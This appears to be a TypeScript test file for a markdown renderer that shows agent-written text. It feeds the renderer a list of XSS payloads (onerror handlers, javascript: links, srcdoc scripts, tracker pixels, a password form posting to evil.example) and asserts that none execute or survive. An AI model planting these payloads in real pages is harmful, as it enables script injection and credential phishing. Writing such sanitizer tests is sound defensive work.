import { render } from '@testing-library/react';
import { expect, it, vi } from 'vitest';
import { MarkdownBlocks, StreamingMarkdown } from './index.ts';

// Whatever an agent writes must neither run, nor load anything on its own, nor leave the text.

const ATTACKS = [
  '<img src=x onerror="attack()">',
  '<svg/onload=attack()>',
  '<svg><animate onbegin=attack() attributeName=x></svg>',
  '<details open ontoggle=attack()><summary>a</summary></details>',
  '<a href="javascript:attack()">a</a> [b](javascript:attack()) <javascript:attack()>',
  '[c]: javascript:attack()\n\n[c] ![d](javascript:attack())',
  '![e](http://tracker.example/pixel.png) <b style="background:url(https://tracker.example)">f</b>',
  '<iframe srcdoc="<script>parent.attack()</script>"></iframe><object data="x"></object>',
  '<b>x</b><link rel=stylesheet href="https://tracker.example"><base href="https://evil.example">',
  '<form action="https://evil.example"><input name=password><button>Sign in</button></form>',
  '<div role="dialog" aria-modal="true" data-kb-open="perm" class="qd-dialog" id="root">g</div>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=attack()&gt;">',
  '<b>`</b><img src=x onerror=attack()>`',
  '| <b>h</b> |\n| - |\n| <img src=x onerror=attack()> |',
  '[^1]\n\n[^1]: <b>"></b><img src=x onerror=attack()>',
];
const ALLOWED_ATTRIBUTES = /^(?:id|class|href|target|rel|title|open|style|align)$/;

function check(page: Element): void {
  for (const element of page.querySelectorAll('*')) {
    expect(element.localName).not.toMatch(
      /^(?:script|style|iframe|object|link|base|form|input|img|button)$/,
    );
    for (const { name, value } of element.attributes) {
      expect(name).toMatch(ALLOWED_ATTRIBUTES);
      if (name === 'href') expect(value).not.toMatch(/script:|^\/\//);
      if (name === 'class') expect(value).toMatch(/^md-/);
      if (name === 'id') expect(value).toMatch(/^user-content-/);
      if (name === 'style') expect(value).toBe('');
    }
  }
}

it.each(ATTACKS)('is harmless, complete and at every step: %s', async (text) => {
  const attack = vi.fn();
  vi.stubGlobal('attack', attack);
  check(render(<MarkdownBlocks raw={text} />).container);

  const { container, rerender } = render(<StreamingMarkdown text="" />);
  for (let length = 1; length <= text.length; length += 1) {
    rerender(<StreamingMarkdown text={text.slice(0, length)} />);
    check(container);
  }
  await new Promise(requestAnimationFrame);
  expect(attack).not.toHaveBeenCalled();
});

it('draws a megabyte, nested as deeply as it likes, without losing the page', () => {
  const texts = [
    '0'.repeat(1e6),
    'word '.repeat(2e5),
    '> '.repeat(5e5),
    '<div>'.repeat(2e5),
    '['.repeat(1e6),
  ];
  for (const text of texts) {
    const { container, unmount } = render(<MarkdownBlocks raw={text} />);
    container.getBoundingClientRect();
    expect(container.textContent).toBe(text);
    unmount();
  }
});
